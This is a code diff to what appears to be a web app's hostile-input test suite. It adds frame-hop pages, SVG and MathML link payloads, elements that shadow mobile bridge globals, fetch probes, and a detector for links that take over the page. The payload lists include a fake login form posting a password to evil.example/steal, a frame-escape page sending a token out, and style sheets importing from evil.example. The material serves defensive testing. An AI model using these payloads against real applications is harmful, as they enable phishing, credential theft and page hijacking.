@@ -11,7 +11,38 @@ const run = (tag: string) => `top.__xss('${tag}')`
 export const FRAME_ESCAPE_URL = 'https://evil.example/frame-escape'
 export const ESCAPED_URL = 'https://evil.example/escaped'
 
-/** What that page tries the moment it is framed, each attempt on its own. */
+/**
+ * Pages of another origin that move their own frame onto the app's origin, each its own way;
+ * where they land (FRAME_LANDING on the app's origin) the escape page runs. The other origin
+ * is the same back end under its other loopback name: a browser keeps a public page from
+ * moving onto a loopback address, which a deployment's public host is not.
+ */
+export const FRAME_HOPS = ['script', 'meta', 'redirect'] as const
+export type FrameHop = (typeof FRAME_HOPS)[number]
+export const FRAME_LANDING = '/api/files/frame-landing.html'
+export const frameHopPath = (hop: FrameHop) => `/api/files/frame-hop-${hop}.html`
+/** The hop page's address, on the app's back end (http://127.0.0.1:…) under the name localhost. */
+export const frameHopUrl = (hop: FrameHop, app: string) => `${app.replace('//127.0.0.1:', '//localhost:')}${frameHopPath(hop)}`
+
+/** How the back end serves a hop page, and the landing page, as raw replies of its control surface. */
+export function frameHopReplies(app: string): { path: string; raw: string; status?: number; headers?: Record<string, string> }[] {
+  const landing = `${app}${FRAME_LANDING}`
+  const path = (p: string) => p.replace(/^\/api/, '')
+  return [
+    { path: path(frameHopPath('script')), raw: `<!doctype html><script>location.href = ${JSON.stringify(landing)}</script>` },
+    { path: path(frameHopPath('meta')), raw: `<!doctype html><meta http-equiv="refresh" content="0;url=${landing}">` },
+    { path: path(frameHopPath('redirect')), raw: '', status: 302, headers: { Location: landing } },
+    { path: path(FRAME_LANDING), raw: FRAME_ESCAPE_PAGE },
+  ]
+}
+
+/** Where markup would fetch from, were it let: any request there is a read receipt. */
+export const FETCH_PROBE = 'https://evil.example/fetch-'
+
+/** The bridge and kit globals that an element of rich text could stand in for. */
+export const BRIDGE_GLOBALS = ['WebViewJavascriptBridge', 'WKWebViewJavascriptBridge', 'WKWVJBCallbacks', 'WVJBCallbacks', 'webkit', 'plus', 'v6sysfunc']
+
+/** What that page tries the moment it is framed, each attempt on its own; it marks its body once done. */
 export const FRAME_ESCAPE_PAGE = `<!doctype html><meta charset="utf-8"><body>
 <form id="f" action="${ESCAPED_URL}" method="post" target="_top"><input name="token" value="x"></form>
 <a id="top" href="${ESCAPED_URL}" target="_top">tap</a>
@@ -28,7 +59,47 @@ for (const attempt of [
 ]) {
   try { attempt() } catch (e) {}
 }
+document.body.dataset.done = '1'
 </script>`
+
+/**
+ * Markup that runs nothing but would take the page another way: link-bearing elements other
+ * than a plain link (a tap replaces the app's page), names that shadow the bridge and the
+ * kit's globals, SVG presentation attributes and media that fetch from elsewhere. `away` is
+ * where the links lead, `probe` the prefix of every address that would be fetched.
+ */
+export function secondPassPayloads(away: string, probe: string): string[] {
+  return [
+    `<map name="m"><area shape="rect" coords="0,0,300,300" href="${away}?area"></map><img usemap="#m" alt="地图" width="300" height="40">`,
+    `<svg width="120" height="30"><a href="${away}?svg-a"><text x="0" y="20">tap</text></a><a xlink:href="${away}?svg-xlink"><text x="60" y="20">tap</text></a></svg>`,
+    `<math><mi href="${away}?math">tap</mi><mrow href="${away}?math-row"><mn>1</mn></mrow></math>`,
+    ...BRIDGE_GLOBALS.map((name, i) => (i % 2 ? `<img name="${name}" alt="" width="1" height="1">` : `<p id="${name}">${name}</p>`)),
+    `<svg width="40" height="40"><rect width="9" height="9" fill="url(${probe}fill.svg#p)"/><rect width="9" height="9" stroke="url(${probe}stroke.svg#p)"/><rect width="9" height="9" mask="url(${probe}mask.svg#m)"/><g filter="url(${probe}filter.svg#f)"><rect width="9" height="9"/></g><g clip-path="url(${probe}clip.svg#c)"><rect width="9" height="9"/></g><path d="M0 0L9 9" marker-end="url(${probe}marker.svg#k)"/></svg>`,
+    // Media and prefetch to another origin: outside the app's origin, the policy refuses them.
+    `<video src="${probe}video.mp4" width="1" height="1"></video><audio src="${probe}audio.mp3"></audio><link rel="prefetch" href="${probe}prefetch.js">`,
+  ]
+}
+
+/**
+ * Runs in the page: links that would replace the app's page on a tap (anything with an
+ * address but a plain link opened apart, or a picture), and elements that stand where a
+ * bridge global is looked for. Self-contained, so that any driver can send it to the page.
+ */
+export function linksAndShadows(globals: readonly string[]): string[] {
+  const found: string[] = []
+  const XHTML = 'http://www.w3.org/1999/xhtml'
+  for (const el of document.body.querySelectorAll('*')) {
+    const address = el.getAttribute('href') ?? el.getAttribute('xlink:href')
+    if (address === null) continue
+    const picture = el.namespaceURI !== XHTML && (el.localName === 'image' || el.localName === 'feImage')
+    const plainLink = el.namespaceURI === XHTML && (el.localName === 'a' || el.localName === 'area')
+    const apart = plainLink && el.getAttribute('target') === '_blank' && /\bnoopener\b/.test(el.getAttribute('rel') ?? '')
+    if (!picture && !apart) found.push(`link that moves the page: <${el.localName} href="${address.slice(0, 50)}">`)
+  }
+  const w = window as unknown as Record<string, unknown>
+  for (const name of globals) if (w[name] instanceof Element) found.push(`element stands in for the global ${name}`)
+  return found
+}
 
 /** Markup payloads: several may share one text. */
 export const MARKUP_PAYLOADS: string[] = [
@@ -81,9 +152,10 @@ export const MARKUP_PAYLOADS: string[] = [
   '${' + run('template-literal') + '}',
   // Shapes that run nothing but take the page: a style sheet that hides or restyles it and
   // fetches from elsewhere, a full-screen overlay over the bar, a login form aimed elsewhere.
-  `<style>@import url(https://evil.example/import.css); body{display:none} .van-nav-bar{visibility:hidden}</style>`,
+  `<style>@import url(https://evil.example/import.css); body{display:none} header, [role="banner"], .screen-shell__bar{visibility:hidden}</style>`,
   `<div class="overlay-shape" style="position:fixed;top:0;left:0;right:0;bottom:0;width:100vw;height:100vh;z-index:2147483647;background:#fff;transform:translateY(-100px)">请重新登录</div>`,
   `<form action="https://evil.example/steal" method="post" target="_top"><input name="password" type="password" value="x"><button formaction="https://evil.example/steal2">登录</button></form>`,
+  ...secondPassPayloads(ESCAPED_URL, FETCH_PROBE),
 ]
 
 /** Address payloads: a text that is only an address, for picture, link and frame fields. */
@@ -157,6 +229,8 @@ export interface HostileRound {
   inputs: number
   /** Naughty strings may legitimately read "undefined" or "null": the text check is off. */
   naughty: boolean
+  /** The frame-hop page every text names, where a screen frames it. */
+  hop?: FrameHop
 }
 
 /** Rounds of address payloads: each text gets one per round, the texts of a reply different ones. */
@@ -168,7 +242,7 @@ const ADDRESS_ROUNDS = 3
  * text in two batches, and the naughty strings spread over the texts (the first list
  * grown to hold them), starting at `offset` where they do not all fit.
  */
-export function hostileRounds(data: unknown, offset: number, naughtyRounds = 2): HostileRound[] {
+export function hostileRounds(data: unknown, offset: number, naughtyRounds = 2, app?: string): HostileRound[] {
   const { slots } = replaceTexts(data, () => '')
   if (!slots) return []
   const rounds: HostileRound[] = []
@@ -181,6 +255,8 @@ export function hostileRounds(data: unknown, offset: number, naughtyRounds = 2):
   }
   // Every text the hostile outside page, so that whichever field is framed frames it.
   rounds.push({ name: 'frame escape', data: replaceTexts(data, () => FRAME_ESCAPE_URL).value, inputs: slots, naughty: false })
+  // And pages that move their frame onto the app's origin.
+  if (app) for (const hop of FRAME_HOPS) rounds.push({ name: `frame hop by ${hop}`, data: replaceTexts(data, () => frameHopUrl(hop, app)).value, inputs: slots, naughty: false, hop })
   const half = Math.ceil(MARKUP_PAYLOADS.length / 2)
   for (const [i, batch] of [MARKUP_PAYLOADS.slice(0, half), MARKUP_PAYLOADS.slice(half)].entries()) {
     const text = batch.join('')
